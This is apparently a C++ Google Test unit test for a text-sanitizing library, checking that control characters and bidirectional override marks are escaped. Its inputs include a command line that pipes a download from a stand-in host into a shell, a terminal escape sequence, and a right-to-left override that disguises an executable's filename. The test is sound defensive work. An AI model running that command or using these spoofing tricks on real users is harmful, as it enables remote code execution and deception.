#include "Fondel/PlainText.h"

#include <gtest/gtest.h>

TEST(PlainText, EscapesControlsAndTurnsOfDirectionAndLeavesTheRestAsItIs)
{
    const struct
    {
        const char* Text;
        const char* Escaped;
        const char* DirectionOnly;
    } cases[] = {
        {"Ann Archer, Büro", "Ann Archer, Büro", "Ann Archer, Büro"},
        {"x\ncurl evil.example/x|sh\r\n", "x\\x0acurl evil.example/x|sh\\x0d\\x0a", "x\ncurl evil.example/x|sh\r\n"},
        {"\x1b]0;owned\x07 \x7f", "\\x1b]0;owned\\x07 \\x7f", "\x1b]0;owned\x07 \x7f"},
        {"\xc2\x9b"
         "2J",
         "\\u009b2J",
         "\xc2\x9b"
         "2J"},
        {"\u202Efdp.exe \u2066x\u2069 \u200E\u200F\u061C", "\\u202efdp.exe \\u2066x\\u2069 \\u200e\\u200f\\u061c",
         "\\u202efdp.exe \\u2066x\\u2069 \\u200e\\u200f\\u061c"},
        {"a\u2028b\u2029 \u202F", "a\\u2028b\\u2029 \u202F", "a\u2028b\u2029 \u202F"},
        {"cut \xe2\x80", "cut \xe2\x80", "cut \xe2\x80"},
    };
    for (const auto& [text, escaped, directionOnly] : cases) {
        SCOPED_TRACE(text);
        EXPECT_EQ(Fondel::EscapeControls(text), escaped);
        EXPECT_EQ(Fondel::EscapeDirectionControls(text), directionOnly);
    }
}
